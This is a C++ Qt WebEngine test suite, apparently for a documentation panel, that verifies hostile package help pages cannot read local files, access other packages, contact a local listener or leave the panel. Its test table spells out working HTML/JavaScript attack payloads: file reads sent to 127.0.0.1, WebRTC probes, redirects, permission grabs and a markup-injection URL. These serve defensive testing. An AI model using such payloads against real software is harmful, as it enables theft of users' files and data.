// Documentation pages that try to read the user's files or another package's, to send data out
// or to take the panel elsewhere. Every row runs twice: in the panel as the user meets it, and in
// the same browser with scripts on and the content security policy off, so that the request
// guard, the page's navigation rules and the private profile are seen to hold on their own.
// Each row checks that nothing reached the listener, that no secret shows anywhere in the view
// (every frame searched), that the view stays on the package, and where a navigation is refused,
// that our Portuguese page shows.
#include <gtest/gtest.h>

#include <QAbstractButton>
#include <QApplication>
#include <QClipboard>
#include <QDesktopServices>
#include <QHostAddress>
#include <QMenu>
#include <QMessageBox>
#include <QNetworkDatagram>
#include <QPointer>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTest>
#include <QUdpSocket>
#include <QWebEngineDownloadRequest>
#include <QWebEngineFindTextResult>
#include <QWebEngineProfile>
#include <QWebEngineView>
#include <set>

#include "ApoioDicaEditor.h"
#include "EsquemaDoc.h"
#include "NavegadorDoc.h"
#include "uFrmDica.h"

namespace {

namespace fs = std::filesystem;

using apoio::Esperar;
using apoio::Js;

const char* const SegredoLocal = "SEGREDO-LOCAL-7f3a";
const char* const SegredoOutro = "SEGREDO-OUTRO-PACOTE-91c2";
const char* const SegredoClipe = "SEGREDO-AREA-DE-TRANSFERENCIA-55d0";
const char* const TituloRecusa = "Endereço recusado";

// Accepts TCP connections on 127.0.0.1 and counts those that are not the test's own probe.
class TEscuta {
 public:
  TEscuta() {
    EXPECT_TRUE(servidor_.listen(QHostAddress::LocalHost, 0));
    QObject::connect(&servidor_, &QTcpServer::newConnection, &servidor_, [this] {
      while (QTcpSocket* s = servidor_.nextPendingConnection()) {
        if (s->peerPort() == sonda_) sondaChegou_ = true;
        else ++estranhas_;
        s->setParent(&servidor_);
      }
    });
    EXPECT_TRUE(udp_.bind(QHostAddress::LocalHost, 0));
    QObject::connect(&udp_, &QUdpSocket::readyRead, &udp_, [this] {
      while (udp_.hasPendingDatagrams()) {
        udp_.receiveDatagram();
        ++datagramas_;
      }
    });
  }
  quint16 Porta() const { return servidor_.serverPort(); }
  quint16 PortaUdp() const { return udp_.localPort(); }

  // Connections queue in the order they were made: once the probe made now has arrived, any
  // connection the page made before has arrived too.
  int Estranhas() {
    QTcpSocket sonda;
    sonda.connectToHost(QHostAddress::LocalHost, Porta());
    EXPECT_TRUE(sonda.waitForConnected(10000));
    sonda_ = sonda.localPort();
    sondaChegou_ = false;
    EXPECT_TRUE(Esperar([this] { return sondaChegou_; }, 10000));
    QUdpSocket sondaUdp;
    const int antes = datagramas_;
    sondaUdp.writeDatagram("sonda", QHostAddress::LocalHost, PortaUdp());
    EXPECT_TRUE(Esperar([&] { return datagramas_ > antes; }, 10000));
    --datagramas_;
    const std::string visto = "tcp " + std::to_string(estranhas_) + ", udp " + std::to_string(datagramas_);
    const int total = std::exchange(estranhas_, 0) + std::exchange(datagramas_, 0);
    EXPECT_EQ(total, 0) << visto;
    return total;
  }

 private:
  QTcpServer servidor_;
  QUdpSocket udp_;
  quint16 sonda_ = 0;
  bool sondaChegou_ = false;
  int estranhas_ = 0;
  int datagramas_ = 0;
};

enum class TRecusa { Nenhuma, ComScripts, Sempre };

struct TAtaque {
  const char* nome;
  std::string pagina;  // @PORTA@, @UDP@, @SEGREDO@ (a file: URL), @OUTRO@ (the other package's host)
  std::string arquivo = "ajuda.html";
  TRecusa recusa = TRecusa::Nenhuma;
  std::string refusado = {};  // part of the address our page must name
  // Clicked with the mouse once the page is up (an element id), as a user would.
  std::string clicar = {};
  // Shown afterwards in the other package, to read what this one left behind.
  std::string depois = {};
  // Holds only with scripts off: with them on, the page reaches what no guard sees.
  bool soSemScripts = false;
};

// What the pages' scripts share: fim() ends the attack with a text in the title.
// The first call wins; a page whose attempt may end in silence also calls it from a timer of
// its own.
const std::string Fim =
    "<script>var feito=false;function fim(t){if(!feito){feito=true;document.title='fim:'+t;}}</script>";

std::vector<TAtaque> Ataques() {
  return {
      {"fetch_file",
       Fim + "<script>fetch('@SEGREDO@').then(r=>r.text()).then(t=>{fetch('http://127.0.0.1:@PORTA@/?'+t)"
             ".catch(()=>0);fim(t);}).catch(e=>fim('recusado'));</script>"},
      {"xhr_file",
       Fim + "<script>var x=new XMLHttpRequest();try{x.open('GET','@SEGREDO@',false);x.send();"
             "new Image().src='http://127.0.0.1:@PORTA@/?'+x.responseText;fim(x.responseText);}"
             "catch(e){fim('recusado');}</script>"},
      {"websocket_local",
       Fim + "<script>var w=new WebSocket('ws://127.0.0.1:@PORTA@/');w.onopen=()=>{w.send('x');fim('aberto');};"
             "w.onerror=()=>fim('erro');"
             "setTimeout(()=>fim('tempo'),2000);</script>"},
      {"http_local",
       "<link rel=\"preconnect\" href=\"http://127.0.0.1:@PORTA@\"><link rel=\"dns-prefetch\" "
       "href=\"http://127.0.0.1:@PORTA@\"><link rel=\"stylesheet\" href=\"http://127.0.0.1:@PORTA@/a.css\">"
       "<img src=\"http://127.0.0.1:@PORTA@/a.png\"><img src=\"https://127.0.0.1:@PORTA@/b.png\">"
       "<a href=\"http://127.0.0.1:@PORTA@/\" ping=\"http://127.0.0.1:@PORTA@/ping\">x</a>" +
           Fim +
           "<script>navigator.sendBeacon('http://127.0.0.1:@PORTA@/b','x');"
           "fetch('http://127.0.0.1:@PORTA@/c',{mode:'no-cors'}).then(()=>fim('chegou'),()=>fim('recusado'));</script>"},
      {"webrtc_local",
       Fim + "<script>try{var c=new RTCPeerConnection({iceServers:[{urls:'stun:127.0.0.1:@UDP@'},"
             "{urls:'turn:127.0.0.1:@PORTA@?transport=tcp',username:'u',credential:'c'}]});"
             "c.createDataChannel('d');c.onicegatheringstatechange=()=>{if(c.iceGatheringState=='complete')"
             "fim('juntou');};c.createOffer().then(o=>c.setLocalDescription(o)).catch(()=>fim('erro'));"
             "setTimeout(()=>fim('tempo'),3000);}catch(e){fim('sem webrtc');}</script>",
       // WebRTC's sockets pass no request guard (TURN over TCP reaches the listener even with
       // non-proxied UDP off): this is why pages run no script.
       "ajuda.html", TRecusa::Nenhuma, "", "", "", true},
      {"iframe_outro_pacote",
       Fim + "<iframe id=\"q\" src=\"dica://@OUTRO@/segredo.html\"></iframe><script>"
             "document.getElementById('q').onload=()=>{var t='';try{t=frames[0].document.body.innerText;}"
             "catch(e){t='isolado';}fim(t);};setTimeout(()=>fim('tempo'),2000);</script>"},
      {"img_outro_host",
       Fim + "<img id=\"i\" src=\"dica://@OUTRO@/figura.svg\"><script>var i=document.getElementById('i');"
             "i.onload=()=>fim('carregou '+i.naturalWidth);i.onerror=()=>fim('recusada');</script>"},
      // The engine itself stops a page from going to a file: URL, before the program is asked:
      // the panel stays on the page.
      {"meta_refresh_file", "<meta http-equiv=\"refresh\" content=\"0;url=@SEGREDO@\"><p>espere</p>"},
      {"location_file",
       Fim + "<script>location='@SEGREDO@';setTimeout(()=>fim('ficou'),1000);</script>"},
      {"meta_refresh_http", "<meta http-equiv=\"refresh\" content=\"0;url=http://127.0.0.1:@PORTA@/\">",
       "ajuda.html", TRecusa::Sempre, "127.0.0.1"},
      // The refused address is the page's text: on our page it is shown, never parsed.
      {"meta_refresh_marcacao",
       "<meta http-equiv=\"refresh\" content=\"0;url=http://127.0.0.1:@PORTA@/?<img src=x onerror=alert(1)>\">",
       "ajuda.html", TRecusa::Sempre, "127.0.0.1"},
      {"meta_refresh_outro_pacote",
       "<meta http-equiv=\"refresh\" content=\"0;url=dica://@OUTRO@/segredo.html\">", "ajuda.html",
       TRecusa::Sempre, "segredo.html"},
      {"location_outro_pacote", "<script>location='dica://@OUTRO@/segredo.html';</script>", "ajuda.html",
       TRecusa::ComScripts, "segredo.html"},
      {"form_post_http",
       "<form id=\"f\" method=\"post\" action=\"http://127.0.0.1:@PORTA@/\"><input name=\"s\" value=\"x\">"
       "</form><script>document.getElementById('f').submit();</script>",
       "ajuda.html", TRecusa::ComScripts, "127.0.0.1"},
      {"window_open",
       Fim + "<script>var j=window.open('@SEGREDO@');var k=window.open('dica://@OUTRO@/segredo.html');"
             "fim(j||k?'abriu':'nada');</script>"},
      {"link_target_blank",
       "<a id=\"l\" target=\"_blank\" href=\"@SEGREDO@\" style=\"display:block;width:300px;height:80px\">"
       "abrir</a>",
       "ajuda.html", TRecusa::Nenhuma, "", "l"},
      {"link_outro_pacote",
       "<a id=\"l\" href=\"dica://@OUTRO@/segredo.html\" style=\"display:block;width:300px;height:80px\">"
       "abrir</a>",
       "ajuda.html", TRecusa::Sempre, "segredo.html", "l"},
      {"download",
       "<a id=\"l\" href=\"dados.csv\" download style=\"display:block;width:300px;height:80px\">baixar</a>",
       "ajuda.html", TRecusa::Nenhuma, "", "l"},
      {"permissoes",
       Fim + "<script>var r=[];function p(n,x){return Promise.resolve().then(x).then(v=>r.push(n+'='+v),"
             "e=>r.push(n+':negado'));}Promise.all([p('clipe',()=>navigator.clipboard.readText()),"
             "p('colar',()=>document.execCommand('paste')),"
             "p('geo',()=>new Promise((s,f)=>navigator.geolocation.getCurrentPosition(s,f))),"
             "p('aviso',()=>Notification.requestPermission()),"
             "p('midia',()=>navigator.mediaDevices.getUserMedia({audio:true}))]).then(()=>fim(r.join(' ')));"
             "</script>"},
      {"armazenamento_entre_pacotes",
       Fim + "<script>try{localStorage.setItem('s','" + std::string(SegredoLocal) +
           "');}catch(e){}document.cookie='s=" + SegredoLocal +
           "';var q=indexedDB.open('d',1);q.onupgradeneeded=()=>q.result.createObjectStore('o');"
           "q.onsuccess=()=>{var t=q.result.transaction('o','readwrite');t.objectStore('o').put('" +
           SegredoLocal + "','k');t.oncomplete=()=>fim('gravou');};q.onerror=()=>fim('sem banco');</script>",
       "ajuda.html", TRecusa::Nenhuma, "", "",
       Fim + "<script>var r='';try{r+=localStorage.getItem('s');}catch(e){}r+=document.cookie;"
             "var q=indexedDB.open('d',1);q.onupgradeneeded=()=>q.result.createObjectStore('o');"
             "q.onsuccess=()=>{var g=q.result.transaction('o').objectStore('o').get('k');"
             "g.onsuccess=()=>fim(r+g.result);g.onerror=()=>fim(r);};q.onerror=()=>fim(r);</script>"},
      {"dica_txt_com_script",
       "Ajuda em texto\n<script>fetch('@SEGREDO@').then(r=>r.text()).then(t=>document.title='fim:'+t,"
       "()=>document.title='fim:recusado');</script>\n<iframe src=\"@SEGREDO@\"></iframe>\n"
       "<img src=\"http://127.0.0.1:@PORTA@/t.png\">\n<meta http-equiv=\"refresh\" content=\"1;url=dica://@OUTRO@/segredo.html\">\n",
       "ajuda.txt", TRecusa::Sempre, "segredo.html"},
  };
}

std::string Trocar(std::string texto, const std::string& de, const std::string& para) {
  for (size_t p = texto.find(de); p != std::string::npos; p = texto.find(de, p + para.size()))
    texto.replace(p, de.size(), para);
  return texto;
}

// One row, in the panel or with only the inner layers.
class Hostil : public ::testing::TestWithParam<bool> {
 protected:
  apoio::TProgramaTeste programa;
  std::string pasta = programa.Pasta("plugins/Temp/1");
  std::string outra = programa.Pasta("plugins/Temp/2");
  std::string segredo = programa.Raiz() + "segredo.txt";
  TEscuta escuta;

  bool ComScripts() const { return GetParam(); }

  void SetUp() override {
    EscreverArquivo(segredo, SegredoLocal);
    EscreverArquivo(outra + "segredo.html", std::string("<title>") + SegredoOutro + "</title><p>" + SegredoOutro + "</p>");
    EscreverArquivo(outra + "figura.svg", "<svg xmlns='http://www.w3.org/2000/svg' width='7' height='5'></svg>");
    EscreverArquivo(pasta + "dados.csv", std::string("x\n") + SegredoLocal + "\n");
    QApplication::clipboard()->setText(SegredoClipe);
  }

  std::string Preparar(const std::string& pagina) {
    std::string p = Trocar(pagina, "@PORTA@", std::to_string(escuta.Porta()));
    p = Trocar(p, "@UDP@", std::to_string(escuta.PortaUdp()));
    p = Trocar(p, "@SEGREDO@", "file://" + segredo);
    return Trocar(p, "@OUTRO@", TEsquemaDoc::HostDaPasta(outra).toStdString());
  }
};

// A shown documentation page, in one of the two set-ups.
class TMostrada {
 public:
  TMostrada(bool comScripts, TLink& link) {
    if (!comScripts) {
      form_ = std::make_unique<TFrmDica>();
      form_->Link = &link;
      form_->resize(700, 500);
      form_->show();
      vista_ = form_->Dica();
    } else {
      janela_ = std::make_unique<QWidget>();
      janela_->resize(700, 500);
      std::string relativo = link.Documento;
      if (!link.Documento.ends_with(".html")) {  // a text hint becomes doc.$$$ as in the panel
        TFrmDica conversor;
        conversor.Link = &link;
        conversor.ArquivoParaHtml(link.Documento);
        relativo = TFrmDica::NomePagina;
      }
      navegador_ = std::make_unique<TNavegadorDoc>(link.Pasta, janela_.get(),
                                                   TRegrasDoc{.Javascript = true, .Politica = false});
      vista_ = navegador_->Vista();
      vista_->resize(700, 500);
      janela_->show();
      navegador_->Abrir(relativo);
    }
    if (vista_) {
      pagina_ = qobject_cast<TPaginaDoc*>(vista_->page());
      QObject::connect(vista_, &QWebEngineView::loadFinished, &contexto_, [this](bool) { ++cargas_; });
      QObject::connect(pagina_, &TPaginaDoc::Recusada, &contexto_, [this] { recusada_ = true; });
      QObject::connect(vista_->page()->profile(), &QWebEngineProfile::downloadRequested, &contexto_,
                       [this](QWebEngineDownloadRequest* d) { downloads_.push_back(d); });
    }
  }
  QWebEngineView* Vista() const { return vista_; }
  int Cargas() const { return cargas_; }
  bool Recusada() const { return recusada_; }
  std::vector<QPointer<QWebEngineDownloadRequest>>& Downloads() { return downloads_; }

 private:
  std::unique_ptr<TFrmDica> form_;
  std::unique_ptr<QWidget> janela_;
  std::unique_ptr<TNavegadorDoc> navegador_;
  QWebEngineView* vista_ = nullptr;
  TPaginaDoc* pagina_ = nullptr;
  QObject contexto_;
  int cargas_ = 0;
  bool recusada_ = false;
  std::vector<QPointer<QWebEngineDownloadRequest>> downloads_;
};

std::string Titulo(QWebEngineView* vista) { return vista->title().toStdString(); }

// How many times the text appears in the view, every frame included.
int Ocorrencias(QWebEngineView* vista, const QString& texto) {
  std::optional<int> achados;
  vista->page()->findText(texto, {}, [&](const QWebEngineFindTextResult& r) { achados = r.numberOfMatches(); });
  EXPECT_TRUE(Esperar([&] { return achados.has_value(); }));
  vista->page()->findText({});
  return achados.value_or(-1);
}

void Clicar(QWebEngineView* vista, const std::string& id) {
  const auto centro = Js(vista, QString::fromStdString("(()=>{var r=document.getElementById('" + id +
                                                       "').getBoundingClientRect();"
                                                       "return [r.left+r.width/2,r.top+r.height/2];})()"));
  ASSERT_TRUE(centro.has_value());
  const QVariantList xy = centro->toList();
  ASSERT_EQ(xy.size(), 2);
  const QPoint ponto(xy[0].toInt(), xy[1].toInt());
  QWidget* alvo = vista->focusProxy() ? vista->focusProxy() : vista;
  QTest::mouseMove(alvo, ponto);
  QTest::mouseClick(alvo, Qt::LeftButton, {}, ponto);
}

// The page has finished what it tries: its script wrote the title, our page came instead, or,
// with scripts off, the page has loaded and settled.
bool Terminou(TMostrada& mostrada, const TAtaque& ataque, bool comScripts) {
  QWebEngineView* vista = mostrada.Vista();
  const bool esperaRecusa = ataque.clicar.empty() && (ataque.recusa == TRecusa::Sempre ||
                                                      (ataque.recusa == TRecusa::ComScripts && comScripts));
  if (esperaRecusa) return Esperar([&] { return mostrada.Recusada() && Titulo(vista) == TituloRecusa; });
  if (!Esperar([&] { return mostrada.Cargas() > 0; })) return false;
  if (comScripts && ataque.pagina.find("fim(") != std::string::npos)
    return Esperar([&] { return Titulo(vista).starts_with("fim:"); });
  return true;
}

TEST_P(Hostil, NadaSaiDoPacote) {
  for (const TAtaque& ataque : Ataques()) {
    SCOPED_TRACE(ataque.nome);
    if (ataque.soSemScripts && ComScripts()) continue;
    for (const auto& e : fs::directory_iterator(pasta))
      if (e.path().filename() != "dados.csv") fs::remove_all(e.path());
    EscreverArquivo(pasta + ataque.arquivo, Preparar(ataque.pagina));
    TLink link{.Id = 1, .Arquivo = "s.R", .Nome = "Hostil", .Documento = ataque.arquivo, .Pacote = "hostil.zip",
               .EhDll = false, .IndiceDll = 0, .Pasta = pasta};
    // The other package is on show in a panel of its own while this one attacks.
    TLink dono{.Id = 2, .Arquivo = "s.R", .Nome = "Outro", .Documento = "segredo.html", .Pacote = "outro.zip",
               .EhDll = false, .IndiceDll = 0, .Pasta = outra};
    TMostrada vitima(false, dono);
    ASSERT_NE(vitima.Vista(), nullptr);
    ASSERT_TRUE(Esperar([&] { return vitima.Cargas() > 0; }));
    ASSERT_EQ(Titulo(vitima.Vista()), SegredoOutro);  // it is really served, to its own panel

    TMostrada mostrada(ComScripts(), link);
    QWebEngineView* vista = mostrada.Vista();
    ASSERT_NE(vista, nullptr);
    const qsizetype janelas = QApplication::topLevelWidgets().size();
    EXPECT_TRUE(Terminou(mostrada, ataque, ComScripts())) << Titulo(vista) << " em " << vista->url().toString().toStdString();

    if (!ataque.clicar.empty()) {
      const int cargas = mostrada.Cargas();
      Clicar(vista, ataque.clicar);
      // A click settles when our page comes, a download is asked for, or nothing loads: the
      // probe below bounds that last case, as the events of the click are handled before it.
      if (ataque.recusa == TRecusa::Sempre) {
        EXPECT_TRUE(Esperar([&] { return mostrada.Recusada() && Titulo(vista) == TituloRecusa; }));
      } else if (ataque.nome == std::string("download")) {
        EXPECT_TRUE(Esperar([&] { return !mostrada.Downloads().empty(); }));
      } else {
        EXPECT_TRUE(Js(vista, "1").has_value());
      }
      EXPECT_GE(mostrada.Cargas(), cargas);
    }

    if (!ataque.depois.empty()) {
      EscreverArquivo(outra + "leitor.html", Preparar(ataque.depois));
      TLink leitor = dono;
      leitor.Documento = "leitor.html";
      TMostrada segunda(ComScripts(), leitor);
      ASSERT_TRUE(Esperar([&] { return segunda.Cargas() > 0; }));
      if (ComScripts()) {
        ASSERT_TRUE(Esperar([&] { return Titulo(segunda.Vista()).starts_with("fim:"); }));
      }
      EXPECT_EQ(Titulo(segunda.Vista()).find(SegredoLocal), std::string::npos) << Titulo(segunda.Vista());
    }

    EXPECT_EQ(escuta.Estranhas(), 0) << "algo chegou à escuta local";
    for (const char* s : {SegredoLocal, SegredoOutro, SegredoClipe}) {
      EXPECT_EQ(Titulo(vista).find(s), std::string::npos) << Titulo(vista);
      EXPECT_EQ(Ocorrencias(vista, s), 0) << s;
    }
    EXPECT_EQ(vista->url().scheme().toStdString(), TEsquemaDoc::Nome);
    EXPECT_EQ(vista->url().host(), TEsquemaDoc::HostDaPasta(pasta)) << vista->url().toString().toStdString();
    EXPECT_EQ(QApplication::topLevelWidgets().size(), janelas) << "uma janela nova apareceu";
    for (auto& d : mostrada.Downloads()) {
      ASSERT_FALSE(d.isNull());
      EXPECT_EQ(d->state(), QWebEngineDownloadRequest::DownloadCancelled);
      EXPECT_FALSE(fs::exists(fs::path(d->downloadDirectory().toStdString()) / d->downloadFileName().toStdString()));
    }
    if (ataque.nome == std::string("download")) {
      EXPECT_FALSE(mostrada.Downloads().empty());
    }
    if (mostrada.Recusada()) {
      const auto texto = Js(vista, "document.body.innerText");
      ASSERT_TRUE(texto.has_value());
      EXPECT_NE(texto->toString().toStdString().find(ataque.refusado), std::string::npos) << texto->toString().toStdString();
      EXPECT_NE(texto->toString().toStdString().find("só pode mostrar arquivos do próprio pacote"), std::string::npos);
      const auto estranhos = Js(vista, "String(document.querySelectorAll('img,script,iframe,object,a').length)");
      ASSERT_TRUE(estranhos.has_value());
      EXPECT_EQ(estranhos->toString().toStdString(), "0");
    }
  }
}

INSTANTIATE_TEST_SUITE_P(Documentacao, Hostil, ::testing::Values(false, true),
                         [](const auto& info) { return info.param ? "CamadasInternasComScripts" : "Painel"; });

// Stands in for the user's browser: records what the program hands it.
class TNavegadorDoUsuario : public QObject {
  Q_OBJECT

 public:
  TNavegadorDoUsuario() {
    for (const char* esquema : Esquemas) QDesktopServices::setUrlHandler(esquema, this, "Abrir");
  }
  ~TNavegadorDoUsuario() override {
    for (const char* esquema : Esquemas) QDesktopServices::unsetUrlHandler(esquema);
  }
  // With one the system would hand to some other program.
  static constexpr const char* Esquemas[] = {"http", "https", "mailto", "ondrixteste"};
  std::vector<QUrl> abertos;

 public slots:
  void Abrir(const QUrl& url) { abertos.push_back(url); }
};

// Answers the next question box with the button captioned `botao`; `texto` gets what it said.
class TResposta {
 public:
  explicit TResposta(const QString& botao) {
    QObject::connect(&relogio_, &QTimer::timeout, &relogio_, [this, botao] {
      auto* caixa = qobject_cast<QMessageBox*>(QApplication::activeModalWidget());
      if (!caixa) return;
      texto = caixa->text();
      formato = caixa->textFormat();
      for (QAbstractButton* b : caixa->buttons())
        if (b->text() == botao) b->click();
      relogio_.stop();
    });
    relogio_.start(20);
  }
  std::optional<QString> texto;
  Qt::TextFormat formato = Qt::AutoText;

 private:
  QTimer relogio_;
};

// A web link leaves for the user's browser only after a box showing its address, and only when
// the user says so; the panel stays where it was.
TEST(DocumentacaoLinks, DaWebSoComConfirmacao) {
  apoio::TProgramaTeste programa;
  const std::string pasta = programa.Pasta("plugins/Temp/1");
  TEscuta escuta;
  const std::string porta = std::to_string(escuta.Porta());
  const std::vector<std::pair<std::string, QUrl>> casos = {
      {"", QUrl("http://127.0.0.1:" + QString::fromStdString(porta) + "/ajuda?s=1")},
      {"_blank", QUrl("https://127.0.0.1:" + QString::fromStdString(porta) + "/")},
      {"", QUrl("mailto:autor@exemplo.org")},
  };
  TNavegadorDoUsuario navegador;
  for (const auto& [alvo, url] : casos) {
    SCOPED_TRACE(url.toString().toStdString());
    EscreverArquivo(pasta + "ajuda.html", "<title>Ajuda</title><a id=\"l\" target=\"" + alvo + "\" href=\"" +
                                       url.toString(QUrl::FullyEncoded).toStdString() +
                                       "\" style=\"display:block;width:300px;height:80px\">web</a>");
    TLink link{.Id = 1, .Arquivo = "s.R", .Nome = "Links", .Documento = "ajuda.html", .Pacote = "links.zip",
               .EhDll = false, .IndiceDll = 0, .Pasta = pasta};
    TMostrada mostrada(false, link);
    QWebEngineView* vista = mostrada.Vista();
    ASSERT_TRUE(Esperar([&] { return mostrada.Cargas() > 0; }));
    const QUrl inicio = vista->url();

    navegador.abertos.clear();
    for (const QString botao : {"Cancelar", "Abrir"}) {
      TResposta resposta(botao);
      Clicar(vista, "l");
      ASSERT_TRUE(Esperar([&] { return resposta.texto.has_value(); })) << botao.toStdString();
      EXPECT_TRUE(resposta.texto->contains(url.toDisplayString())) << resposta.texto->toStdString();
      EXPECT_EQ(resposta.formato, Qt::PlainText);
    }
    ASSERT_EQ(navegador.abertos.size(), 1u);  // after "Abrir" only
    EXPECT_EQ(navegador.abertos.front(), url);
    EXPECT_EQ(vista->url(), inicio);
    EXPECT_EQ(Titulo(vista), "Ajuda");
    EXPECT_FALSE(mostrada.Recusada());
    EXPECT_EQ(escuta.Estranhas(), 0);
  }

  // Any other scheme is refused, even on a click: nothing is handed to the system.
  EscreverArquivo(pasta + "ajuda.html", "<title>Ajuda</title><a id=\"l\" href=\"ondrixteste:abrir?x=1\" "
                                 "style=\"display:block;width:300px;height:80px\">outro</a>");
  TLink link{.Id = 1, .Arquivo = "s.R", .Nome = "Links", .Documento = "ajuda.html", .Pacote = "links.zip",
             .EhDll = false, .IndiceDll = 0, .Pasta = pasta};
  TMostrada mostrada(false, link);
  ASSERT_TRUE(Esperar([&] { return mostrada.Cargas() > 0; }));
  navegador.abertos.clear();
  Clicar(mostrada.Vista(), "l");
  EXPECT_TRUE(Esperar([&] { return mostrada.Recusada() && Titulo(mostrada.Vista()) == TituloRecusa; }));
  EXPECT_TRUE(navegador.abertos.empty());
  EXPECT_EQ(QApplication::activeModalWidget(), nullptr);
}

// What a package's own pages may do still works: a link meant for a new window opens the
// package's page in the panel itself, and an image given inline as data: shows.
TEST(DocumentacaoLinks, DoPacoteNoProprioPainel) {
  apoio::TProgramaTeste programa;
  const std::string pasta = programa.Pasta("plugins/Temp/1");
  EscreverArquivo(pasta + "outra.html", "<title>Outra</title>");
  EscreverArquivo(pasta + "ajuda.html",
           "<title>Ajuda</title><img id=\"i\" src=\"data:image/svg+xml,%3Csvg xmlns='http://www.w3.org/2000/svg' "
           "width='7' height='5'%3E%3C/svg%3E\"><a id=\"l\" target=\"_blank\" href=\"outra.html\" "
           "style=\"display:block;width:300px;height:80px\">outra</a>");
  TLink link{.Id = 1, .Arquivo = "s.R", .Nome = "Links", .Documento = "ajuda.html", .Pacote = "links.zip",
             .EhDll = false, .IndiceDll = 0, .Pasta = pasta};
  TMostrada mostrada(false, link);
  QWebEngineView* vista = mostrada.Vista();
  ASSERT_TRUE(Esperar([&] { return mostrada.Cargas() > 0; }));
  const auto largura = Js(vista, "String(document.getElementById('i').naturalWidth)");
  ASSERT_TRUE(largura.has_value());
  EXPECT_EQ(largura->toString().toStdString(), "7");

  const qsizetype janelas = QApplication::topLevelWidgets().size();
  Clicar(vista, "l");
  EXPECT_TRUE(Esperar([&] { return Titulo(vista) == "Outra"; })) << Titulo(vista);
  EXPECT_EQ(vista->url().path().toStdString(), "/outra.html");
  EXPECT_EQ(QApplication::topLevelWidgets().size(), janelas);
}

// A right click offers nothing that leaves the panel: no new window or tab, no saving, no
// source, no inspector; copying the link stays.
TEST(DocumentacaoLinks, MenuDeContextoSemSaidas) {
  apoio::TProgramaTeste programa;
  const std::string pasta = programa.Pasta("plugins/Temp/1");
  EscreverArquivo(pasta + "ajuda.html", "<title>Ajuda</title><a id=\"l\" href=\"outra.html\" "
                                        "style=\"display:block;width:300px;height:80px\">outra</a>");
  TLink link{.Id = 1, .Arquivo = "s.R", .Nome = "Links", .Documento = "ajuda.html", .Pacote = "links.zip",
             .EhDll = false, .IndiceDll = 0, .Pasta = pasta};
  TMostrada mostrada(false, link);
  QWebEngineView* vista = mostrada.Vista();
  ASSERT_TRUE(Esperar([&] { return mostrada.Cargas() > 0; }));

  const auto centro = Js(vista, "(()=>{var r=document.getElementById('l').getBoundingClientRect();"
                                "return [r.left+r.width/2,r.top+r.height/2];})()");
  ASSERT_TRUE(centro.has_value());
  const QPoint ponto(centro->toList()[0].toInt(), centro->toList()[1].toInt());
  QWidget* alvo = vista->focusProxy() ? vista->focusProxy() : vista;
  QTest::mouseMove(alvo, ponto);
  QTest::mouseClick(alvo, Qt::RightButton, {}, ponto);
  QMenu* menu = nullptr;
  ASSERT_TRUE(Esperar([&] { return (menu = qobject_cast<QMenu*>(QApplication::activePopupWidget())) != nullptr; }));

  using P = QWebEnginePage;
  std::set<QAction*> proibidas;
  for (const auto acao : {P::OpenLinkInNewWindow, P::OpenLinkInNewTab, P::OpenLinkInNewBackgroundTab,
                          P::DownloadLinkToDisk, P::DownloadImageToDisk, P::DownloadMediaToDisk, P::SavePage,
                          P::ViewSource, P::InspectElement})
    proibidas.insert(vista->pageAction(acao));
  bool copiarLink = false;
  for (QAction* item : menu->actions()) {
    EXPECT_FALSE(proibidas.count(item)) << item->text().toStdString();
    copiarLink = copiarLink || item == vista->pageAction(P::CopyLinkToClipboard);
  }
  EXPECT_TRUE(copiarLink);
  menu->close();
}

// The sample packages' pages show whole under the same rules: every style sheet applied, every
// image drawn.
TEST(DocumentacaoAmostras, PaginasInteirasSobAsMesmasRegras) {
  int paginas = 0;
  for (const auto& pacote : fs::directory_iterator(ONDRIX_AMOSTRAS "pacotes")) {
    for (const auto& membro : fs::directory_iterator(pacote.path())) {
      if (membro.path().extension() != ".html") continue;
      SCOPED_TRACE(membro.path().string());
      apoio::TProgramaTeste programa;
      const std::string pasta = programa.Pasta("plugins/Temp/1");
      for (const auto& f : fs::directory_iterator(pacote.path())) fs::copy_file(f.path(), pasta + f.path().filename().string());
      fs::copy_file(ONDRIX_AMOSTRAS "comum/estilo.css", pasta + "estilo.css");
      TLink link{.Id = 1, .Arquivo = "s.R", .Nome = "Amostra", .Documento = membro.path().filename().string(),
                 .Pacote = "amostra.zip", .EhDll = false, .IndiceDll = 0, .Pasta = pasta};
      TMostrada mostrada(false, link);
      ASSERT_TRUE(Esperar([&] { return mostrada.Cargas() > 0; }));
      const auto estado = Js(mostrada.Vista(),
                             "[...document.styleSheets].map(f=>{try{return f.cssRules.length>0?'css':'css vazia';}"
                             "catch(e){return 'css recusada';}}).concat([...document.images].map(i=>"
                             "i.complete&&i.naturalWidth>0?'img':'img ausente '+i.src)).join(' ')");
      ASSERT_TRUE(estado.has_value());
      const std::string texto = estado->toString().toStdString();
      EXPECT_NE(texto.find("css"), std::string::npos) << texto;
      for (const char* falha : {"vazia", "recusada", "ausente"}) EXPECT_EQ(texto.find(falha), std::string::npos) << texto;
      ++paginas;
    }
  }
  EXPECT_GE(paginas, 4);
}

}  // namespace

#include "DocumentacaoHostil_test.moc"
